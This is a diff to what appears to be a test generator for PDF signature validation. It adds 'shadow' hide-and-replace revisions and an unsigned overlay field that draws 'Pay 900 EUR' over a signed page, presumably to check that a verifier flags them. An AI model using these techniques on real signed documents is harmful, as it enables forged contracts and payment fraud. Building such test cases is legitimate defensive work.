@@ -257,6 +257,33 @@ def attack(kind, src, dst):
         # Not an attack: a later revision that dates the document, as signers do.
         out = append_objects(data, [(size, b"<< /ModDate (D:20261224120000Z) /Producer (a signer) >>")], size + 1,
                              trailer=b" /Info %d 0 R" % size)
+    elif kind == "shadow-redirect":
+        # Hide and replace: the signed bytes hold an earlier version of the
+        # page content (see shadow-prepare); a section that writes no object
+        # points the content's number back at that version.
+        evil = data.index(b"4 0 obj\n" + evil_content())
+        out = data if data.endswith(b"\n") else data + b"\n"
+        xref = len(out)
+        out += b"xref\n4 1\n%010d 00000 n \ntrailer\n<< /Size %d /Root 1 0 R /Prev %d >>\nstartxref\n%d\n%%%%EOF\n" % (
+            evil, size, last_startxref(data), xref)
+    elif kind == "sneaky-field":
+        # A new signature field, never signed, whose widget draws a white
+        # box and other text over the whole page.
+        n = size
+        text = b"1 1 1 rg 0 0 200 200 re f 0 0 0 rg BT /F1 12 Tf 20 100 Td (Pay 900 EUR) Tj ET"
+        appearance = b"<< /Type /XObject /Subtype /Form /BBox [0 0 200 200] /Resources << /Font << /F1 " \
+                     b"<< /Type /Font /Subtype /Type1 /BaseFont /Helvetica >> >> >> /Length %d >>\nstream\n" % len(text) + \
+                     text + b"\nendstream"
+        page = dict(objects["obj:3 0 R"]["value"])
+        page["/Annots"] = page.get("/Annots", []) + ["%d 0 R" % n]
+        form_ref = form if isinstance(form, str) else None
+        assert form_ref, "the form is an object of its own after korvane signs"
+        value = dict(objects["obj:" + form_ref]["value"])
+        value["/Fields"] = value["/Fields"] + ["%d 0 R" % n]
+        out = append_objects(data, [
+            (n, b"<< /Type /Annot /Subtype /Widget /FT /Sig /T (Review) /Rect [0 0 200 200] /F 4 /P 3 0 R "
+                b"/AP << /N %d 0 R >> >>" % (n + 1)),
+            (n + 1, appearance), (3, to_pdf(page)), (int(form_ref.split()[0]), to_pdf(value))], size + 2)
     elif kind == "fill-amount":
         # The locked text field's value changed, as form filling would.
         field = dict(objects["obj:7 0 R"]["value"])
@@ -407,6 +434,15 @@ def main():
                 end += 1
             data = data[:at] + b"/Prev " + value + data[end:]
         open(dst, "wb").write(data)
+    elif kind == "shadow-prepare":
+        # Two revisions before signing: the page content replaced by other
+        # text, then put back as it was; the signed bytes hold both versions.
+        data = open(rest[0], "rb").read()
+        size = qpdf_json(rest[0])["trailer"]["value"]["/Size"]
+        start = data.index(b"4 0 obj\n") + len(b"4 0 obj\n")
+        original = data[start:data.index(b"\nendobj", start)]
+        data = append_objects(data, [(4, evil_content())], size)
+        open(rest[1], "wb").write(append_objects(data, [(4, original)], size))
     elif kind == "add-content":
         append_update(rest[0], rest[1], add_content)
     elif kind == "add-annotation":
